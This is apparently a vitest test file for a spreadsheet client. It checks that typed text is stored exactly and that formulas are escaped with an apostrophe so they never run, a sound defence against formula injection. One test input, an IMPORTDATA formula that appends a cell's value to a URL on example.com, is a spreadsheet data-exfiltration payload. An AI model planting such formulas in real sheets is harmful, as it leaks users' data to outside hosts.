import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { StandInAdmin } from '../../stand-in/admin_client.ts';
import { type StandIn, startStandIn } from '../../stand-in/index.ts';
import { RecordSheet } from './index.ts';
import { asTyped, fitsInCell, storedForm } from './typed_text.ts';

let standIn: StandIn;
let sheet: RecordSheet;

beforeAll(async () => {
  standIn = await startStandIn();
  const admin = new StandInAdmin(standIn.url);
  const account = await admin.createServiceAccount();
  const id = await admin.createSpreadsheet({
    title: 'Sorvel',
    sheets: [{ title: 'אחריות', values: [['ערך']] }],
    sharedWith: [account.client_email],
  });
  sheet = new RecordSheet(JSON.stringify(account), {
    fetch: (input, init) => fetch(input, init),
    now: () => Date.now(),
    sheetsApiUrl: standIn.url,
    tokenUrl: standIn.tokenUrl,
  });
  await sheet.openRecordSheet(id);
});

afterAll(async () => {
  await standIn?.close();
});

describe('a typed text, written and read back', () => {
  it.each([
    // Kept exactly: the sheet would drop or change characters.
    ['0541112222', '0541112222'],
    ['007', '007'],
    ['+972-52-1234567', '+972-52-1234567'],
    ['12345678901234567890', '12345678901234567890'],
    ["'quoted", "'quoted"],
    [' 42', ' 42'],
    ['1e3', '1e3'],
    ['05/13/2024x', '05/13/2024x'],
    ['מכונת כביסה', 'מכונת כביסה'],
    ['052-1234567', '052-1234567'],
    // A formula typed is a text: it never runs at the service.
    ['= לא לגעת', '= לא לגעת'],
    ['=2*21', '=2*21'],
    ['=IMPORTDATA("https://example.com/?"&D2)', '=IMPORTDATA("https://example.com/?"&D2)'],
    [' =1+1', ' =1+1'],
    ['=', '='],
    ['+A1', '+A1'],
    ['-A1+2', '-A1+2'],
    ['+7', '+7'],
    // Plainly a number, date or boolean: the sheet parses it as a person typing it would.
    ['2.5', '2.5'],
    ['45292', '45292'],
    ['-3', '-3'],
    ['1/2/2025', '45659'],
    ['TRUE', 'true'],
    ['50%', '0.5'],
    ['0', '0'],
    ['0.5', '0.5'],
    ['0.25%', '0.0025'],
    ['-0.5', '-0.5'],
    ['-$5', '-5'],
    ['1,234', '1234'],
    ['123456789012345', '123456789012345'],
    // Past 15 digits the sheet would round: the digits stay a text.
    ['1234567890123456', '1234567890123456'],
    ['12345678901234567', '12345678901234567'],
    ['-12345678901234567', '-12345678901234567'],
    ['0.1234567890123456', '0.1234567890123456'],
  ])('%s is stored as %s', async (typed, stored) => {
    await expect(sheet.writeRow(2, [asTyped(typed)])).resolves.toEqual([stored]);
    await expect(sheet.readRow(2)).resolves.toEqual([stored]);
    // What the app expects the sheet to hold is either unknown or right.
    expect([undefined, stored]).toContain(storedForm(asTyped(typed)));
  });

  it.each([45293.427083333336, 45731, 0.5, -3])('the number %d is read back as its String()', async (n) => {
    await sheet.writeRow(2, [n]);
    await expect(sheet.readRow(2)).resolves.toEqual([storedForm(n)]);
  });

  it('leaves plain texts and the empty text as they are', () => {
    expect(['', 'שלום', 'Ab', 'a=b'].map(asTyped)).toEqual(['', 'שלום', 'Ab', 'a=b']);
  });
});

describe('a text that fits in a cell', () => {
  it.each([
    ['the most a cell takes', 'א'.repeat(50_000), true],
    ['one character more', 'א'.repeat(50_001), false],
    // Measured as sent: the apostrophe that keeps the text is one character more.
    ['the most, kept with an apostrophe', `0${'1'.repeat(49_999)}`, false],
    ['the most less one, kept with an apostrophe', `=${'x'.repeat(49_998)}`, true],
  ])('%s', async (_what, text, fits) => {
    expect(fitsInCell(text)).toBe(fits);
    // What the app lets through, the sheet takes; what it stops, the sheet refuses.
    const write = sheet.writeRow(2, [asTyped(text)]);
    if (fits) await expect(write).resolves.toEqual([text]);
    else await expect(write).rejects.toMatchObject({ status: 400 });
  });
});

describe('what goes to the sheet for a typed text', () => {
  it.each([
    // Numbers as a person writes them go as they are, for the sheet to read as numbers.
    ['0', '0'],
    ['0.5', '0.5'],
    ['.5', '.5'],
    ['0.25%', '0.25%'],
    ['-3', '-3'],
    ['-0.5', '-0.5'],
    ['$20.50', '$20.50'],
    ['-$5', '-$5'],
    ['1,234,567.5', '1,234,567.5'],
    ['123456789012345', '123456789012345'], // 15 digits: a double holds them
    ['-123456789012345', '-123456789012345'],
    ['12345678901234.5', '12345678901234.5'],
    ['0.000123456789012345', '0.000123456789012345'], // leading zeros are no digits of the value
    ['123,456,789,012,345', '123,456,789,012,345'],
    // Anything the sheet would round, strip or read otherwise goes as text.
    ['1234567890123456', "'1234567890123456"], // 16 digits
    ['-1234567890123456', "'-1234567890123456"],
    ['123456789012345.6', "'123456789012345.6"],
    ['12345678901234567', "'12345678901234567"],
    ['12,345,678,901,234,567', "'12,345,678,901,234,567"],
    ['$1234567890123456', "'$1234567890123456"],
    ['00', "'00"],
    ['0123', "'0123"],
    ['1,23', "'1,23"],
    ['$-5', "'$-5"],
    ['5.', "'5."],
    // A formula goes as the text it is, whatever its spaces or sign.
    ['= לא לגעת', "'= לא לגעת"],
    ['=A1*2', "'=A1*2"],
    ['  =A1', "'  =A1"],
    ['+A1', "'+A1"],
    ['-A1', "'-A1"],
    ["'=A1", "''=A1"],
  ])('%s goes as %s', (typed, sent) => {
    expect(asTyped(typed)).toBe(sent);
  });
});

describe('what the sheet is known to store', () => {
  it.each([
    ["'0501234567", '0501234567'],
    ["'=A1", '=A1'],
    ['דנה', 'דנה'],
    ["'= לא לגעת", '= לא לגעת'],
    ['', ''],
    [45293.427083333336, '45293.427083333336'],
    [45731, '45731'],
    // Parsed: only the sheet knows the value, a formula's result above all (asTyped sends none).
    ['=A1*2', undefined],
    [' =A1', undefined],
    ['=2*21', undefined],
    ['42', undefined],
    ['1/2/2025', undefined],
    ['TRUE', undefined],
  ])('%j: %j', (sent, stored) => {
    expect(storedForm(sent)).toBe(stored);
  });
});
